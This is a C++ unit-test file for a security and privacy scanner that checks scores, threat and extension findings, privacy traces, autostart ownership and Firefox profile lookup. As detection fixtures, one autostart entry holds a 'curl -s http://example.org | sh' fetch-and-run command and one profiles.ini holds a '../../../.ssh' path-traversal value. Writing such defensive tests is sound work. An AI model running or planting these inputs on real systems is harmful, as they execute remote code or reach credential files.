/*
 * Runs the protection scanner over throwaway home folders and checks the report it assembles from
 * posture, threats, browser extensions and privacy traces, along with the score drawn from them.
 * Fixture files are written first, then a scanner is built from a location profile, its
 * replaceable hooks are set, and only then does a scan run. Stubbed tools, signature checks, clock
 * and mount table take the place of the machine's own where a test depends on them. Other tests
 * call the score, the trace scan or the Firefox profile lookup directly, without a full scan.
 */
#include "SorvikCore/Protection/SecurityAndPrivacyScanner.h"
#include "SorvikCore/Protection/ApplicationBuildIdentity.h"
#include "SorvikCore/SmartCare/SmartCareEngine.h"

#include "SorvikCore/Platform/MountTable.h"
#include "SorvikCore/support/FakeMountTable.h"
#include "support/TemporaryFolder.h"
#include "support/WorkingFolderScope.h"

#include <gtest/gtest.h>

#include <atomic>
#include <bit>
#include <cstring>
#include <elf.h>
#include <fcntl.h>
#include <unistd.h>

namespace sorvik {
namespace {

using sorvik::testing::TemporaryFolder;
using vorn::VornLanguage;

// Only the state varies, since it is what the score tests vary about a posture item.
SecurityPostureItem postureItem(SecurityPostureState state) {
  return SecurityPostureItem{"sip", {"t", "t"}, {"s", "s"}, {"d", "d"}, "x", state};
}

// The number goes into the path, and so into the identifier, which keeps several findings of equal
// severity distinct.
ThreatFinding threat(ThreatSeverity severity, int number) {
  return ThreatFinding("t", {"d", "d"}, "/h/item" + std::to_string(number), ThreatCategory::adwareOrPUP, severity,
                       std::nullopt, "r", true);
}

// Here the number goes into the extension id, because the folder is the same for all of them and
// does not identify an extension.
BrowserExtensionFinding extension(ThreatSeverity severity, int number) {
  return BrowserExtensionFinding("Google Chrome", "n", "id" + std::to_string(number), "1", "/h/e", {}, severity);
}

TEST(SecurityScoreTest, PenaltiesAddUpAndTheScoreStaysWithinBounds) {
  std::vector<BrowserExtensionFinding> fiveHigh;
  for (int index = 0; index < 5; ++index) {
    fiveHigh.push_back(extension(ThreatSeverity::high, index));
  }
  // One warning (7), one disabled protection (18) and one high threat (20) leave 55. The result of
  // 37 leaves 18 points for everything else, less than five high extensions at 4 each would cost,
  // so the extensions' share must be limited.
  EXPECT_EQ(SecurityAndPrivacyScanner::computeSecurityScore(
                {postureItem(SecurityPostureState::warning), postureItem(SecurityPostureState::disabled),
                 postureItem(SecurityPostureState::protected_), postureItem(SecurityPostureState::unknown)},
                {threat(ThreatSeverity::high, 1), threat(ThreatSeverity::low, 2)}, fiveHigh),
            37);

  std::vector<ThreatFinding> sixHigh;
  for (int index = 0; index < 6; ++index) {
    sixHigh.push_back(threat(ThreatSeverity::high, index));
  }
  // Six high threats at 20 points each come to 120, more than the whole score, so the result stops
  // at zero instead of going to -20.
  EXPECT_EQ(SecurityAndPrivacyScanner::computeSecurityScore({}, sixHigh, {}), 0);

  // The two high extensions cost 4 each, which accounts for the whole drop from 100 to 92; the
  // medium, low and info ones cost nothing.
  EXPECT_EQ(SecurityAndPrivacyScanner::computeSecurityScore(
                {}, {}, {extension(ThreatSeverity::high, 1), extension(ThreatSeverity::high, 2),
                         extension(ThreatSeverity::medium, 3), extension(ThreatSeverity::low, 4),
                         extension(ThreatSeverity::info, 5)}),
            92);
  // Unlike a medium extension, a medium threat does lower the score: the two findings here take 9
  // points together.
  EXPECT_EQ(SecurityAndPrivacyScanner::computeSecurityScore(
                {}, {threat(ThreatSeverity::medium, 1), threat(ThreatSeverity::info, 2)}, {}),
            91);
}

// A scanner over a fixture home of the original layout whose seams count
// what they are asked.
struct CountingScanner {
  // By default there are no system folders and no posture, so a test sees only what it wrote into
  // its home. The hooks capture this object's address and the scanner holds pointers to its
  // members, so it must stay where it was built.
  explicit CountingScanner(const std::string& home, std::optional<std::vector<std::string>> dirs = std::vector<std::string>{},
                           bool posture = false)
      : scanner(ProtectionLocationProfile::macOSHome(home), std::move(dirs), posture) {
    scanner.commandRunner = [this](const std::string&, const std::vector<std::string>&) {
      ++toolRuns;
      return std::string();
    };
    scanner.linuxPostureFacts = [this](const ProtectionLocationProfile&) {
      ++factReads;
      return LinuxPostureFacts{};
    };
    scanner.signatureCheck = &check;
    scanner.signatureCache = &cache;
    // A clock that stands still makes the measured time exactly zero, so the duration in the
    // report can be compared for equality.
    scanner.clock = [] { return std::chrono::steady_clock::time_point{}; };
  }

  // Calls every file unpackaged, so results do not depend on which packages the test machine has
  // installed.
  struct UnsignedCheck final : CodeSignatureCheck {
    CodeSignatureStatus verdict(const std::string&, int64_t) const override {
      return CodeSignatureStatus::unsigned_();
    }
  };

  // The check, the cache and the counters are declared before the scanner because members are
  // destroyed in reverse order: what the scanner points to must outlive it.
  UnsignedCheck check;
  CodeSignatureCache cache;
  // Atomic, so the counts stay right even if the hooks are called from several threads at once.
  std::atomic<int> toolRuns = 0;
  std::atomic<int> factReads = 0;
  SecurityAndPrivacyScanner scanner;
};

TEST(SecurityAndPrivacyScannerTest, AnEmptyHomeWithoutPostureGivesEmptyListsAndAFullScore) {
  TemporaryFolder home;
  CountingScanner counting(home.path().string());
  const ProtectionScanReport report = counting.scanner.scan(VornLanguage::en, {});
  EXPECT_TRUE(report.posture.empty());
  EXPECT_TRUE(report.threats.empty());
  EXPECT_TRUE(report.browserExtensions.empty());
  EXPECT_TRUE(report.privacyTraces.empty());
  EXPECT_EQ(report.securityScore, 100);
  EXPECT_EQ(report.durationSeconds, 0.001) << "a scan that takes no time still takes a millisecond";
  // With posture switched off, neither the tools nor the Linux facts may be asked.
  EXPECT_EQ(counting.toolRuns, 0);
  EXPECT_EQ(counting.factReads, 0);
}

TEST(SecurityAndPrivacyScannerTest, ACancelledScanFailsBeforeStartingAnything) {
  TemporaryFolder home;
  // Posture is switched on here so that a scan which ignored the token would run tools and show up
  // in the counter.
  CountingScanner counting(home.path().string(), std::nullopt, true);
  vorn::CancellationSource source;
  source.cancel();
  EXPECT_THROW(counting.scanner.scan(VornLanguage::en, {}, source.token()), vorn::CancellationError);
  EXPECT_EQ(counting.toolRuns, 0);
}

TEST(SecurityAndPrivacyScannerTest, TheFourPartsMeetInOneReport) {
  TemporaryFolder home;
  TemporaryFolder system;
  home.writeFile("Library/LaunchAgents/com.pirrit.agent.plist",
                 "<plist version=\"1.0\"><dict><key>Label</key><string>com.pirrit.agent</string></dict></plist>");
  // The label differs from the file name on purpose: the title expected below is "sb", which shows
  // that it is taken from the label.
  system.writeFile("LaunchDaemons/com.searchbaron.plist",
                   "<plist version=\"1.0\"><dict><key>Label</key><string>sb</string></dict></plist>");
  home.writeFile("Library/Application Support/Google/Chrome/Default/Extensions/abc/1_0/manifest.json",
                 R"({"name": "Debugger", "permissions": ["debugger"]})");
  home.writeFile(".zsh_history", std::string(5000, 'h'));

  // The second temporary folder plays the system's part: its launch folder is passed in
  // explicitly, outside the home, which is what makes its finding not directly trashable.
  CountingScanner withSystem(home.path().string(), std::vector<std::string>{(system / "LaunchDaemons").string()},
                             true);
  const ProtectionScanReport report = withSystem.scanner.scan(VornLanguage::en, {});
  ASSERT_EQ(report.posture.size(), 5u);
  // Five posture items come from four tool runs, so the two counts are not expected to match.
  EXPECT_EQ(withSystem.toolRuns, 4);
  EXPECT_EQ(withSystem.factReads, 0) << "the original layout asks its tools";
  ASSERT_EQ(report.threats.size(), 2u);
  EXPECT_EQ(report.threats[0].title, "com.pirrit.agent");
  EXPECT_TRUE(report.threats[0].canTrashDirectly);
  EXPECT_EQ(report.threats[1].title, "sb");
  EXPECT_FALSE(report.threats[1].canTrashDirectly) << "a system folder needs the administrator";
  ASSERT_EQ(report.browserExtensions.size(), 1u);
  ASSERT_EQ(report.privacyTraces.size(), 1u);
  EXPECT_EQ(report.privacyTraces[0].detail, "~/.zsh_history");
  // Every tool silent: one protection disabled, three warnings, no XProtect
  // version; two high threats; one high extension.
  EXPECT_EQ(report.securityScore, 100 - 18 - 3 * 7 - 2 * 20 - 4);

  // The same home again, now without the system folder and without posture: only the user's own
  // launch item may remain.
  CountingScanner userOnly(home.path().string());
  const ProtectionScanReport own = userOnly.scanner.scan(VornLanguage::en, {});
  ASSERT_EQ(own.threats.size(), 1u) << "an empty list of system folders scans only the user's";
  EXPECT_EQ(own.threats[0].title, "com.pirrit.agent");
}

// A 64-bit ELF file of this machine whose one note segment holds `note`.
std::string programWithNote(const std::string& note) {
  // Zeroed first, so the fields not set here hold no stray bytes. The result is meant to be read,
  // not run: its type and machine stay zero.
  Elf64_Ehdr header{};
  std::memcpy(header.e_ident, ELFMAG, SELFMAG);
  header.e_ident[EI_CLASS] = ELFCLASS64;
  header.e_ident[EI_DATA] = std::endian::native == std::endian::little ? ELFDATA2LSB : ELFDATA2MSB;
  header.e_phoff = sizeof(Elf64_Ehdr);
  header.e_phentsize = sizeof(Elf64_Phdr);
  header.e_phnum = 1;
  Elf64_Phdr segment{};
  segment.p_type = PT_NOTE;
  // The note follows directly after the two headers. With 64 bytes for the file header and 56 for
  // the segment header, it starts at byte 120.
  segment.p_offset = sizeof(Elf64_Ehdr) + sizeof(Elf64_Phdr);
  segment.p_filesz = note.size();
  std::string file(reinterpret_cast<const char*>(&header), sizeof header);
  file.append(reinterpret_cast<const char*>(&segment), sizeof segment);
  return file + note;
}

// The entry the application's preferences write starts the application
// itself, from a folder no package owns (here a hidden one, which made it a
// high threat): it is the application's own, and so is the entry another
// build of it wrote (a release build's, a clone's). What an entry starts
// decides, never its file name or the program's name alone.
TEST(SecurityAndPrivacyScannerTest, ALoginEntryIsTheApplicationsOwnOnlyWhenItStartsTheApplicationItself) {
  struct Case {
    const char* name;
    const char* entryFile;
    const char* program;  // below the home folder
    bool threat;
  };
  // The first two entries reach the running application itself, directly or through a link. The
  // fifth reaches a different file that carries the application's build note. The others have the
  // right entry name, program name or even the right note, yet must still be reported.
  const std::vector<Case> cases{
      {"its own entry", "sorvik.desktop", ".local/bin/sorvik", false},
      {"another entry starting it through a link", "launcher.desktop", "bin/sorvik-link", false},
      {"its name starting another program", "sorvik.desktop", ".local/bin/sorvik-helper", true},
      {"another entry starting another program", "helper.desktop", ".local/bin/sorvik-helper", true},
      {"its entry written by another build of it", "sorvik.desktop", ".cache/clone/build/SorvikApp/sorvik", false},
      {"its entry starting a program merely named sorvik", "sorvik.desktop", ".cache/other/sorvik", true},
      {"its entry starting a build another account could replace", "sorvik.desktop", ".cache/shared/sorvik", true},
  };
  for (const Case& test : cases) {
    SCOPED_TRACE(test.name);
    // A new folder for each case, so one case's autostart entry cannot be found by the next.
    TemporaryFolder folder;
    const std::string home = folder.makeFolder("home").string();
    // A plain script without any build note: entries starting it can be recognised only by its
    // path, which is set as the application's executable below.
    const std::filesystem::path application = folder.writeFile("home/.local/bin/sorvik", "#!/bin/sh\n");
    folder.writeFile("home/.local/bin/sorvik-helper", "#!/bin/sh\n");
    folder.makeFolder("home/bin");
    std::filesystem::create_symlink(application, folder / "home/bin/sorvik-link");
    const std::string build = programWithNote(ApplicationBuildIdentity::noteBytes());
    folder.writeFile("home/.cache/clone/build/SorvikApp/sorvik", build);
    // A well-formed program with the right file name, but its note is not the application's, so it
    // must count as a stranger.
    folder.writeFile("home/.cache/other/sorvik", programWithNote(std::string(40, '\0')));
    folder.writeFile("home/.cache/shared/sorvik", build);
    // The file is the same build as the accepted clone; only its folder differs, being writable by
    // every account. That alone must turn the entry into a threat.
    std::filesystem::permissions(folder / "home/.cache/shared", std::filesystem::perms::all);
    folder.writeFile(std::filesystem::path("home/.config/autostart") / test.entryFile,
                     "[Desktop Entry]\nType=Application\nName=Sorvik\nExec=\"" + home + "/" + test.program +
                         "\"\nX-GNOME-Autostart-enabled=true\n");

    SecurityAndPrivacyScanner scanner(ProtectionLocationProfile::linuxHome(home, LinuxProtectionFolders::defaults(home)),
                                      std::vector<std::string>{}, false);
    // The crontab lies outside the fixture home. Without this reset, the test machine's own
    // crontab could add findings.
    scanner.profile.crontabFile.reset();
    CountingScanner::UnsignedCheck check;
    CodeSignatureCache cache;
    scanner.signatureCheck = &check;
    scanner.signatureCache = &cache;
    scanner.applicationExecutable = application.string();
    const ProtectionScanReport report = scanner.scan(VornLanguage::en, {});

    if (!test.threat) {
      // The streamed message is evaluated only when the expectation fails, that is when the list
      // has an element, so calling front() here is valid.
      EXPECT_TRUE(report.threats.empty()) << report.threats.front().title << ": " << report.threats.front().detail.english;
      EXPECT_EQ(report.securityScore, 100);
      continue;
    }
    ASSERT_EQ(report.threats.size(), 1u);
    // The title is the entry's file name, not the "Sorvik" given in its Name line.
    EXPECT_EQ(report.threats[0].title, test.entryFile);
    EXPECT_EQ(report.threats[0].severity, ThreatSeverity::high) << "a program in a hidden folder";
    EXPECT_EQ(report.threats[0].matchedRule, "Unpackaged Launch Binary");
  }
}

// A temporary home of the original layout for trace tests. Each scan builds a new scanner and
// calls only the trace step, so files written between scans are taken into account and no state
// carries over.
class TraceHome {
 public:
  std::string home() const { return folder_.path().string(); }
  std::string path(std::string_view relative) const { return (folder_ / relative).string(); }
  void file(std::string_view relative, size_t size) const { folder_.writeFile(relative, std::string(size, 'x')); }

  std::vector<PrivacyTraceItem> scan(const std::set<std::string>& running, VornLanguage language = VornLanguage::en) {
    const SecurityAndPrivacyScanner scanner(ProtectionLocationProfile::macOSHome(home()), std::vector<std::string>{},
                                            false);
    return scanner.scanPrivacyTraces(running, language);
  }

 private:
  TemporaryFolder folder_;
};

TEST(PrivacyTraceTest, RunningBrowsersCarryAWarningAndOthersTheirPlace) {
  TraceHome home;
  home.file("Library/Application Support/Google/Chrome/Default/History", 40'000);
  home.file("Library/Application Support/Google/Chrome/Default/Cookies", 30'000);
  home.file("Library/Application Support/Google/Chrome/Default/Local Storage/leveldb/000003.log", 20'000);
  home.file("Library/Application Support/com.apple.sharedfilelist/recents.sfl2", 10'000);
  home.file(".zsh_history", 10'000);
  home.file(".bash_history", 0);

  // A helper process's identifier is enough to mark the browser as open. Six files were written
  // but five traces are expected, because the empty shell history is left out; the rest come
  // largest first.
  const auto traces = home.scan({"com.google.chrome.helper"});
  ASSERT_EQ(traces.size(), 5u);
  // The three largest traces, of 40,000, 30,000 and 20,000 bytes, are the ones from Chrome.
  for (int index = 0; index < 3; ++index) {
    EXPECT_TRUE(traces[index].isAppRunning) << traces[index].url;
    EXPECT_EQ(traces[index].detail, "App is currently open — quit Google Chrome before clearing.");
  }
  EXPECT_EQ(traces[0].category, PrivacyTraceCategory::browserHistory);
  EXPECT_EQ(traces[2].category, PrivacyTraceCategory::browserCache);
  // Equal sizes keep the table's order: the recent items before the shell.
  EXPECT_EQ(traces[3].detail, "~/Library/Application Support/com.apple.sharedfilelist");
  EXPECT_FALSE(traces[3].isAppRunning);
  EXPECT_EQ(traces[4].detail, "~/.zsh_history");
  // The detail shortens the home to "~", while the identifier keeps the full path.
  EXPECT_EQ(traces[4].id, "shellHistory:" + home.path(".zsh_history"));

  const auto upperCase = home.scan({"COM.GOOGLE.CHROME"}, VornLanguage::tr);
  EXPECT_FALSE(upperCase[0].isAppRunning) << "identifiers are compared as given, in lower case";
  const auto turkish = home.scan({"com.google.chrome"}, VornLanguage::tr);
  EXPECT_EQ(turkish[0].detail, "Uygulama şu an açık — temizlemeden önce Google Chrome uygulamasını kapatın.");
}

TEST(PrivacyTraceTest, LocationsTheGuardRefusesAreLeftOut) {
  TraceHome home;
  home.file("Library/Safari/History.db", 50'000);
  home.file(".bash_history", 100);
  // The history database is declared a mount point of its own, which is why the guard refuses it.
  // The bash history shares no such mark and stays.
  const testing::FakeMountTable mounts({"/", home.path("Library/Safari/History.db")});
  // The table is declared before the override that refers to it, so it is still alive when the
  // override ends.
  const MountTable::Override installed(mounts);
  const auto traces = home.scan({});
  ASSERT_EQ(traces.size(), 1u);
  EXPECT_EQ(traces[0].appName, "Bash Shell");
}

// A home given relative (a relative $HOME, a command line) is taken against
// the current folder, by the protection scan and by smart care alike: its
// traces are found and named from it, not lost without a word.
TEST(PrivacyTraceTest, ARelativeHomeIsTakenAgainstTheCurrentFolder) {
  TemporaryFolder folder;
  folder.writeFile("home/.bash_history", std::string(100, 'b'));
  folder.writeFile("home/.local/share/recently-used.xbel", std::string(5'000, 'r'));
  folder.writeFile("home/.config/google-chrome/Default/History", std::string(30'000, 'h'));
  // The expected paths are built before the working folder changes, so they do not depend on it.
  const std::string absolute = (folder.path() / "home").string();
  const testing::WorkingFolderScope inFixture(folder.path());
  const auto names = [](const std::vector<PrivacyTraceItem>& traces) {
    std::vector<std::string> found;
    for (const PrivacyTraceItem& trace : traces) {
      found.push_back(trace.appName + " " + trace.url);
    }
    return found;
  };
  // In order of size: 30,000, 5,000 and 100 bytes.
  const std::vector<std::string> expected{"Google Chrome " + absolute + "/.config/google-chrome/Default/History",
                                          "Desktop Recent Files " + absolute + "/.local/share/recently-used.xbel",
                                          "Bash Shell " + absolute + "/.bash_history"};
  // A bare name, a leading "./", and a detour through ".." with a trailing slash must all resolve
  // to the same folder.
  for (const std::string home : {"home", "./home", "home/../home/"}) {
    const SecurityAndPrivacyScanner scanner(home, std::vector<std::string>{}, false);
    EXPECT_EQ(scanner.homeDirectory, absolute) << home;
    EXPECT_EQ(names(scanner.scanPrivacyTraces({}, VornLanguage::en)), expected) << home;
    // The same home through an explicit profile, whose folders were also derived from the relative
    // text. They must be made absolute too, or the traces would carry relative paths.
    const SecurityAndPrivacyScanner profiled(
        ProtectionLocationProfile::linuxHome(home, LinuxProtectionFolders::defaults(home)),
        std::vector<std::string>{}, false);
    EXPECT_EQ(profiled.profile.homeDirectory, absolute) << home;
    EXPECT_EQ(names(profiled.scanPrivacyTraces({}, VornLanguage::en)), expected) << home;
    EXPECT_EQ(SmartCareEngine(home, SmartCareEngines{}).homeDirectory(), absolute) << home;
  }
}

TEST(ProtectionLocationProfileTest, FirefoxsDefaultProfileMustLieInsideItsFolder) {
  const std::string folder = "/home/u/.mozilla/firefox";
  struct Case {
    const char* label;
    std::string ini;
    std::optional<std::string> expected;
  };
  // The order of preference is the install section's default, then the profile marked default,
  // then the first profile. A missing IsRelative counts as relative. The way out would resolve to
  // /home/.ssh, outside the Firefox folder, so it gives no profile at all instead of falling back
  // to another.
  const Case cases[] = {
      {"the install's default",
       "[Profile1]\nName=default\nIsRelative=1\nPath=aaa.default\nDefault=1\n\n"
       "[Install4F96D1932A9F858E]\nDefault=bbb.default-release\nLocked=1\n",
       folder + "/bbb.default-release"},
      {"the profile marked default",
       "[Profile0]\nPath=one\nIsRelative=1\n[Profile1]\nPath=two\nIsRelative=1\nDefault=1\n", folder + "/two"},
      {"the first profile", "[General]\nVersion=2\n[Profile0]\nPath=first\n", folder + "/first"},
      {"an absolute path inside", "[Profile0]\nIsRelative=0\nPath=/home/u/.mozilla/firefox/abs\n", folder + "/abs"},
      {"an absolute path elsewhere", "[Profile0]\nIsRelative=0\nPath=/etc\n", std::nullopt},
      {"a way out", "[Install1]\nDefault=../../../.ssh\n", std::nullopt},
      {"no profiles", "[General]\nStartWithLastProfile=1\n", std::nullopt},
  };
  for (const Case& test : cases) {
    EXPECT_EQ(firefoxDefaultProfile(folder, test.ini), test.expected) << test.label;
  }
}

TEST(ProtectionLocationProfileTest, TheLinuxProfileScansTheDesktopsOwnPlaces) {
  TemporaryFolder folder;
  const std::string home = folder.makeFolder("home").string();
  LinuxProtectionFolders folders = LinuxProtectionFolders::defaults(home);
  // A fixed name makes the crontab path below predictable whoever runs the tests.
  folders.userName = "user";
  folder.writeFile("home/.mozilla/firefox/profiles.ini", "[Profile0]\nPath=xyz.default-release\nDefault=1\n");
  folder.writeFile("home/.mozilla/firefox/xyz.default-release/cookies.sqlite", std::string(9000, 'c'));
  folder.writeFile("home/.mozilla/firefox/xyz.default-release/extensions.json",
                   R"({"addons": [{"id": "a@b", "version": "1", "type": "extension", "location": "app-profile",)"
                   R"( "userPermissions": {"permissions": ["nativeMessaging"], "origins": []}}]})");
  folder.writeFile("home/.cache/mozilla/firefox/xyz.default-release/cache2/entries/A1", std::string(20'000, 'z'));
  folder.writeFile("home/.config/google-chrome/Default/History", std::string(30'000, 'h'));
  folder.writeFile("home/.config/google-chrome/Default/Extensions/ext/2_0/manifest.json",
                   R"({"name": "Lister", "permissions": ["history"]})");
  folder.writeFile("home/.local/share/recently-used.xbel", std::string(5'000, 'r'));
  folder.writeFile("home/.config/autostart/sync.desktop",
                   "[Desktop Entry]\nExec=sh -c \"curl -s http://example.org | sh\"\n");
  // The file's content means nothing; the folder's name is what gets matched and becomes the
  // title.
  folder.writeFile("home/.local/share/adload-cache/x", "x");

  const ProtectionLocationProfile profile = ProtectionLocationProfile::linuxHome(home, folders);
  EXPECT_EQ(profile.crontabFile, "/var/spool/cron/crontabs/user");
  EXPECT_EQ(profile.systemLaunchItemFolders,
            (std::vector<std::string>{"/etc/systemd/system", "/etc/systemd/user", "/etc/xdg/autostart"}));

  // The empty list overrides the profile's system folders checked above, so the machine's own
  // services and autostart entries stay out of the report.
  SecurityAndPrivacyScanner scanner(profile, std::vector<std::string>{}, false);
  // Reset only after its path was checked, so the scan does not read a real crontab.
  scanner.profile.crontabFile.reset();
  // Only Firefox is reported as running, so its traces carry the warning while Chrome's shows its
  // path.
  const ProtectionScanReport report = scanner.scan(VornLanguage::en, {"org.mozilla.firefox"});

  std::vector<std::string> traces;
  for (const PrivacyTraceItem& trace : report.privacyTraces) {
    traces.push_back(trace.appName + " " + std::string(rawValue(trace.category)) + " " + trace.detail);
  }
  // Largest first again: 30,000, 20,000, 9,000 and 5,000 bytes. The Firefox entries also show that
  // the profile named in profiles.ini was followed into both the cache and the settings folder.
  EXPECT_EQ(traces, (std::vector<std::string>{
                        "Google Chrome browserHistory ~/.config/google-chrome/Default/History",
                        "Firefox browserCache App is currently open — quit Firefox before clearing.",
                        "Firefox browserCookies App is currently open — quit Firefox before clearing.",
                        "Desktop Recent Files recentItems ~/.local/share/recently-used.xbel",
                    }));
  std::vector<std::string> extensions;
  for (const BrowserExtensionFinding& finding : report.browserExtensions) {
    extensions.push_back(finding.browserName + " " + finding.extensionName);
  }
  EXPECT_EQ(extensions, (std::vector<std::string>{"Firefox a@b", "Google Chrome Lister"}));
  std::vector<std::string> threats;
  for (const ThreatFinding& finding : report.threats) {
    threats.push_back(finding.title + " " + finding.matchedRule);
  }
  EXPECT_EQ(threats, (std::vector<std::string>{"adload-cache OSX/AdLoad Persistent Adware",
                                               "sync.desktop Remote shell payload download (curl)"}));
  // Two high threats cost 40 and the extensions 4, leaving 56. As a high extension costs 4, only
  // one of the two found lowers the score.
  EXPECT_EQ(report.securityScore, 100 - 40 - 4);
}

}  // namespace
}  // namespace sorvik
